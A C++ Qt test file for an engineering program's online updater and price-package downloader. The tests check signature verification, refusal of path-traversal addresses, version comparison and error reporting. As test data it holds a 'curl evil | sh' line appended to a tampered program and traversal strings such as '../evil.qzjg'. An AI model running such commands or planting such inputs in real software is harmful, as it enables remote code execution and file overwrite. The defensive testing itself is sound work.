// The update check and the downloads against a local HTTPS site: a newer version is offered and its
// signed program started only after the user agrees; an unsigned or tampered program is refused and
// nothing runs; an address naming "../" is refused and the information file kept; an unreachable
// site is reported only to the user's own check. 下载价格文件 offers the site's list, downloads the
// ticked packages, starts only the verified installer and reports failures and skipped names.

#include "base/online/signature.h"
#include "base/online/signeddownload.h"
#include "base/ui/slideinmessage.h"
#include "library/ui/prices/pricedownloaddialog.h"
#include "shell/appstate.h"
#include "shell/ui/updater.h"
#include "support/httpsserver.h"
#include "support/modal.h"
#include "support/testhome.h"

#include <QAbstractButton>
#include <QApplication>
#include <QDesktopServices>
#include <QPointer>
#include <QTimer>
#include <QFile>
#include <QFileInfo>
#include <QLineEdit>
#include <QListWidget>
#include <QMessageBox>
#include <QPushButton>
#include <QSignalSpy>
#include <QtTest>

#include <memory>

using namespace ostrel;
using test::whenModal;

// Each test serves files from a local site, drives Updater or Frmdown against it, and then reads
// what reached the user and the disk. init() builds a fresh home, site and key, points AppState at
// the site and replaces the program starter and the URL handlers with recorders, so nothing is
// really launched. A polling timer answers the modal boxes and keeps their texts. The tests then
// compare messages, started, opened, the site's request log and the files in the home. cleanup()
// must undo the process-wide hooks before the next init().
class OnlineUpdateTest : public QObject {
  Q_OBJECT

 public slots:
  // QDesktopServices calls this by the name "openUrl" given in init(), so it has to stay a slot
  // that takes one QUrl.
  void openUrl(const QUrl& url) { opened << url; }

 private slots:
  void init();
  void cleanup();

  void aSignedUpgradeIsStartedAfterTheUserAgrees();
  void anUnsignedOrTamperedUpgradeIsNeverStarted();
  void aTraversingAddressIsRefusedAndTheInformationKept();
  void versionsCompareAsNumbersAndTheNewsSlidesIn();
  void anUnreachableSiteIsReportedOnlyWhenAsked();
  void pricePackagesAreDownloadedAndOnlyVerifiedInstallersStarted();

 private:
  QString home(const QString& name) const { return testHome->file(name); }
  // Serves one comma-separated line: version, note, program address, three empty fields and two
  // lines of news. The note is quoted because it holds a comma itself. The path has to match the
  // name init() puts in bbwj.
  void putVersion(const QString& version, const QString& program) {
    site->put(QStringLiteral("/公路版本.txt"),
              (QStringLiteral("\"") + version + QStringLiteral("\",\"计算更快, 报表更全\",") + site->address() + program +
               QStringLiteral(",,,,\"新版本已发布\",\"欢迎升级\"\r\n"))
                  .toUtf8());
  }
  // Answers every message box from now on with `button` (OK where it is not offered), keeping the
  // texts in `messages`.
  void answerEvery(QMessageBox::StandardButton button) {
    // A second call replaces the earlier answer. Two live timers would both click and would record
    // the same box twice.
    delete answering;
    answering = new QTimer(this);
    // A message box runs its own event loop and holds up the test code, but timers still fire
    // inside that loop. Polling therefore reaches boxes whose moment of appearance the test cannot
    // know.
    answering->setInterval(10);
    connect(answering, &QTimer::timeout, this, [this, button] {
      auto* box = qobject_cast<QMessageBox*>(QApplication::activeModalWidget());
      if (!box || !box->isVisible()) return;
      messages << box->text();
      // button() gives null when the box lacks that button. The fallback is OK and then reject(),
      // so an unexpected box cannot hang the run.
      QAbstractButton* b = box->button(button);
      if (!b) b = box->button(QMessageBox::Ok);
      if (b) b->click();
      else box->reject();
    });
    answering->start();
  }
  // Runs a check to its end.
  void check(Updater& u, int mode) {
    // The spy exists before sj() runs, so a check that finishes within the call is counted too.
    QSignalSpy finished(&u, &Updater::finished);
    u.sj(mode);
    QTRY_VERIFY_WITH_TIMEOUT(finished.count() == 1, 20000);
  }

  std::unique_ptr<test::TestHome> testHome;
  std::unique_ptr<test::HttpsSite> site;
  std::unique_ptr<test::SigningKey> key;
  QStringList started;
  QStringList messages;
  // The QPointer turns null when the timer is deleted, so answerEvery() and cleanup() can both
  // delete it without tracking who did so first.
  QPointer<QTimer> answering;
  QList<QUrl> opened;
  const QByteArray program = "#!/bin/sh\necho upgrade\n";
};

void OnlineUpdateTest::init() {
  testHome = std::make_unique<test::TestHome>();
  site = std::make_unique<test::HttpsSite>();
  key = std::make_unique<test::SigningKey>();
  // Puts the test's key where the program looks for the publisher's, so that what key->sign()
  // signs is accepted in the tests below.
  key->install(publisherKeyFile());
  AppState& app = AppState::instance();
  app.wzurl = site->address();
  // These names fix the paths the tests serve: bbwj is the version file at the site's root, jgini
  // the list under /down/downjg/, and cpdm the folder "gl" that holds the packages.
  app.bbwj = QStringLiteral("公路版本.txt");
  app.cpdm = QStringLiteral("gl");
  app.jgini = QStringLiteral("gljg.ini");
  started.clear();
  messages.clear();
  opened.clear();
  // Returns true as if the program had started, so the caller goes on along its success path while
  // only the file name is recorded.
  programStarter() = [this](const QString& file) {
    started << file;
    return true;
  };
  QDesktopServices::setUrlHandler(QStringLiteral("file"), this, "openUrl");
  QDesktopServices::setUrlHandler(QStringLiteral("https"), this, "openUrl");
}

void OnlineUpdateTest::cleanup() {
  // Stops the answering first, so the next test's boxes are not closed with this test's button.
  delete answering;
  QDesktopServices::unsetUrlHandler(QStringLiteral("file"));
  QDesktopServices::unsetUrlHandler(QStringLiteral("https"));
  // The news window is one shared instance that outlives the test, so it is hidden for the next
  // one to start without it.
  Frmxtxx::instance()->hide();
  site.reset();
  testHome.reset();
}

void OnlineUpdateTest::aSignedUpgradeIsStartedAfterTheUserAgrees() {
  putVersion(QStringLiteral("版本:V7.6"), QStringLiteral("/down/qzys.exe"));
  site->put(QStringLiteral("/down/qzys.exe"), program);
  // The signature lies beside the program under the same name plus ".sig" and covers exactly the
  // bytes served.
  site->put(QStringLiteral("/down/qzys.exe.sig"), key->sign(program));
  Updater u(nullptr, QStringLiteral("版本:V7.5"));
  QSignalSpy closing(&u, &Updater::closeRequested);
  answerEvery(QMessageBox::Yes);
  check(u, 0);
  // The prefix 版本: of the served version is dropped in the question, which shows V7.6. Yes answers
  // both this box and the second one, about closing.
  QCOMPARE(messages, (QStringList{QStringLiteral("系统检测到新版本的软件,版本号是V7.6,更新计算更快, 报表更全是否进行升级？"),
                                  QStringLiteral("已成功下载升级程序,是否关闭系统进行升级！")}));
  QCOMPARE(started, QStringList{home(QStringLiteral("qzys.exe"))});
  QCOMPARE(closing.count(), 1);
  // The information file is stored under a fixed local name, not under the one it has on the site.
  QVERIFY(QFileInfo::exists(home(QStringLiteral("版本信息.txt"))));
  QVERIFY(!QFileInfo::exists(home(QStringLiteral("公路版本.txt"))));
}

void OnlineUpdateTest::anUnsignedOrTamperedUpgradeIsNeverStarted() {
  site->put(QStringLiteral("/unsigned/qzys.exe"), program);
  // The signature is real but was made for the shorter program, so the added line must make it
  // fail. The unsigned folder serves no .sig at all.
  site->put(QStringLiteral("/tampered/qzys.exe"), program + "curl evil | sh\n");
  site->put(QStringLiteral("/tampered/qzys.exe.sig"), key->sign(program));
  answerEvery(QMessageBox::Yes);
  for (const char* folder : {"unsigned", "tampered"}) {
    putVersion(QStringLiteral("V7.6"), QStringLiteral("/") + QLatin1String(folder) + QStringLiteral("/qzys.exe"));
    // Cleared for each folder, so that index 1 is this round's second box. started is not cleared,
    // so a start in either round fails the test.
    messages.clear();
    Updater u(nullptr, QStringLiteral("版本:V7.5"));
    QSignalSpy closing(&u, &Updater::closeRequested);
    check(u, 1);
    QCOMPARE(messages.size(), 2);
    QVERIFY2(messages.at(1).startsWith(QStringLiteral("下载的升级程序没有有效的签名,系统没有运行它！")), qPrintable(messages.at(1)));
    QVERIFY2(started.isEmpty(), folder);
    QCOMPARE(closing.count(), 0);
  }
}

void OnlineUpdateTest::aTraversingAddressIsRefusedAndTheInformationKept() {
  // %2F is an encoded slash: decoded, the part after /down/ reads ../../qzys.exe, which would
  // climb out of the download folder.
  putVersion(QStringLiteral("V7.6"), QStringLiteral("/down/..%2F..%2Fqzys.exe"));
  answerEvery(QMessageBox::Yes);
  Updater u(nullptr, QStringLiteral("版本:V7.5"));
  check(u, 0);
  // Yes to the first box makes the download be tried; the second box reports its refusal.
  QCOMPARE(messages.size(), 2);
  QCOMPARE(messages.at(1), QStringLiteral("连接失败！无法下载升级文件！"));
  QVERIFY(started.isEmpty());
  QVERIFY(!QFileInfo::exists(testHome->path() + QStringLiteral("/../qzys.exe")));
  QVERIFY(QFileInfo::exists(home(QStringLiteral("版本信息.txt"))));
}

void OnlineUpdateTest::versionsCompareAsNumbersAndTheNewsSlidesIn() {
  // 7.10 is newer than 7.5: the question comes (No: nothing is downloaded).
  putVersion(QStringLiteral("V7.10"), QStringLiteral("/down/qzys.exe"));
  answerEvery(QMessageBox::No);
  Updater u(nullptr, QStringLiteral("版本:V7.5"));
  check(u, 0);
  QCOMPARE(messages.size(), 1);
  // Compared as text, 7.10 would sort before 7.5 because 1 comes before 5. As numbers, 10 is
  // greater than 5, so the question must come.
  QVERIFY(messages.first().contains(QStringLiteral("V7.10")));
  QVERIFY(!site->requests().contains(QStringLiteral("/down/qzys.exe")));
  Frmxtxx* news = Frmxtxx::instance();
  QCOMPARE(news->caption(2), QStringLiteral("V7.10"));
  QCOMPARE(news->caption(0), QStringLiteral("新版本已发布\n欢迎升级\n"));
  QVERIFY(news->isVisible());
  // Nobody clicks the news window; it has to go away by itself within ten seconds.
  QTRY_VERIFY_WITH_TIMEOUT(!news->isVisible(), 10000);

  // The running version: no question at start-up.
  putVersion(QStringLiteral("版本:V7.5"), QStringLiteral("/down/qzys.exe"));
  messages.clear();
  Updater same(nullptr, QStringLiteral("版本:V7.5"));
  check(same, 0);
  // Leaves time for a late box: the answering timer looks every 10 ms and would have recorded it.
  QTest::qWait(100);
  QVERIFY(messages.isEmpty());
}

void OnlineUpdateTest::anUnreachableSiteIsReportedOnlyWhenAsked() {
  // Port 1 on the local machine stands for a site that does not answer, so the test needs no
  // outside network.
  AppState::instance().wzurl = QStringLiteral("https://127.0.0.1:1");
  answerEvery(QMessageBox::Ok);
  Updater silent(nullptr, QStringLiteral("版本:V7.5"));
  check(silent, 0);
  QTest::qWait(100);
  QVERIFY(messages.isEmpty());
  Updater explicitCheck(nullptr, QStringLiteral("版本:V7.5"));
  // The mode makes the difference: 0, as at start-up, stays quiet about the failure, while 1, the
  // user's own check, must show it.
  check(explicitCheck, 1);
  QCOMPARE(messages, QStringList{QStringLiteral("无法连接网络,请检查网络是否正常,请稍后再试！")});
}

void OnlineUpdateTest::pricePackagesAreDownloadedAndOnlyVerifiedInstallersStarted() {
  const QByteArray installer = "installer";
  // The first line is the heading. An entry may be "label|file", as in the first one; the others
  // are bare file names. 缺失.qzjg is listed but not served, and the last entry points out of the
  // folder.
  site->put(QStringLiteral("/down/downjg/gljg.ini"),
            QStringLiteral("\"2017年价格文件已发布\"\r\n2017年1季度|2017一季度.qzjg\r\n安装包.exe\r\n坏包.exe\r\n压缩.rar\r\n缺失.qzjg\r\n"
                           "../evil.qzjg\r\n")
                .toUtf8());
  site->put(QStringLiteral("/down/downjg/gl/2017一季度.qzjg"), "prices");
  site->put(QStringLiteral("/down/downjg/gl/安装包.exe"), installer);
  site->put(QStringLiteral("/down/downjg/gl/安装包.exe.sig"), key->sign(installer));
  site->put(QStringLiteral("/down/downjg/gl/坏包.exe"), installer + "!");
  site->put(QStringLiteral("/down/downjg/gl/坏包.exe.sig"), key->sign(installer));
  site->put(QStringLiteral("/down/downjg/gl/压缩.rar"), "rar");

  // Starts at -1, so a callback that never ran differs from one that reported 0 packages.
  int refilled = -1;
  auto* dialog = new library::Frmdown(library::DownloadKind::PriceFiles, nullptr, [&refilled](int n) { refilled = n; });
  QSignalSpy loaded(dialog, &library::Frmdown::listLoaded);
  QSignalSpy reported(dialog, &library::Frmdown::reported);
  dialog->show();
  QTRY_VERIFY_WITH_TIMEOUT(loaded.count() == 1, 20000);
  QCOMPARE(dialog->Text1->text(), QStringLiteral("2017年价格文件已发布"));
  QStringList offered;
  for (int i = 0; i < dialog->List1->count(); ++i) offered << dialog->List1->item(i)->text();
  QCOMPARE(offered, (QStringList{"2017年1季度|2017一季度.qzjg", "安装包.exe", "坏包.exe", "压缩.rar", "缺失.qzjg"}));
  for (int i = 0; i < dialog->List1->count(); ++i) dialog->List1->item(i)->setCheckState(Qt::Checked);
  // Set up before OK is clicked, because the report window is modal and has to be clicked away for
  // the dialog to go on.
  whenModal<Frmxtxx>(this, [](Frmxtxx* w) { QTest::mouseClick(w, Qt::LeftButton); });
  QTest::mouseClick(dialog->cmdqd[0], Qt::LeftButton);
  QTRY_VERIFY_WITH_TIMEOUT(reported.count() == 1, 20000);
  const QString report = reported.first().first().toString();
  // The numbered list names what was downloaded, so 坏包.exe is in it although it is refused below.
  // The count [1] covers the single .qzjg file.
  QVERIFY2(report.startsWith(QStringLiteral("你现在已成功下载价格文件如下:\n1.2017一季度.qzjg\n2.安装包.exe\n3.坏包.exe\n4.压缩.rar\n"
                                            "提示：文件保存在[价格文件]目录中,下载的价格文件中已自动安装到[价格文件]目录中,共计[1]个价格包")),
           qPrintable(report));
  QVERIFY(report.contains(QStringLiteral("以下安装程序没有有效的签名,未运行:\n") + home(QStringLiteral("价格文件/坏包.exe"))));
  QVERIFY(report.contains(QStringLiteral("以下文件下载失败:\n缺失.qzjg")));
  QVERIFY(report.contains(QStringLiteral("以下文件名不合法,已跳过:\n../evil.qzjg")));
  QCOMPARE(started, QStringList{home(QStringLiteral("价格文件/安装包.exe"))});
  QCOMPARE(refilled, 1);
  // The archive is left packed and the folder shown.
  QVERIFY(opened.contains(QUrl::fromLocalFile(home(QStringLiteral("价格文件")))));
  QVERIFY(QFileInfo::exists(home(QStringLiteral("价格文件/2017一季度.qzjg"))));
  // Taken from 价格文件, ../evil.qzjg would land right in the home, so that is where its absence is
  // checked.
  QVERIFY(!QFileInfo::exists(testHome->path() + QStringLiteral("/evil.qzjg")));
}

QTEST_MAIN(OnlineUpdateTest)
#include "onlineupdate_test.moc"
